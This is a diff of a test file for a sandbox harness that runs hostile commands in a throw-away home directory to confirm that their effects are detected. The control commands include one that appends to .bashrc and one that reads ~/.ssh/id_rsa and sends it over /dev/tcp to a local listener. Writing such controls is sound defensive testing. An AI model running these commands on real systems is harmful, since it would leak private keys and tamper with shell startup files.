@@ -196,14 +196,13 @@ describe.skipIf(!isLinux)('hostile rows run in a throw-away home', () => {
 
   it('notices a hostile effect when one happens: the harness itself is sound', async () => {
     const home = join(root, 'control');
-    const controls = [`sh p.sh`, `echo x >> .bashrc`, `cat .ssh/id_rsa > /dev/tcp/127.0.0.1/${listener.port}`];
+    // The upload waits for the listener's answer, so its bytes are in before the run ends.
+    const controls = [`sh p.sh`, `echo x >> .bashrc`, `exec 3<>/dev/tcp/127.0.0.1/${listener.port}; printf 'POST / HTTP/1.1\r\n\r\n' >&3; cat .ssh/id_rsa >&3; read -r -t 3 x <&3`];
     for (const command of controls) {
       plant(home, uid);
       listener.reset();
       const before = digest(home);
       await runIn('bash', command, home, uid);
-      await new Promise<void>((resolve) => setImmediate(resolve));
-      await new Promise<void>((resolve) => listener.server.getConnections(() => resolve()));
       expect(hostileEffects(home, before, listener.received()), command).not.toEqual([]);
     }
   });
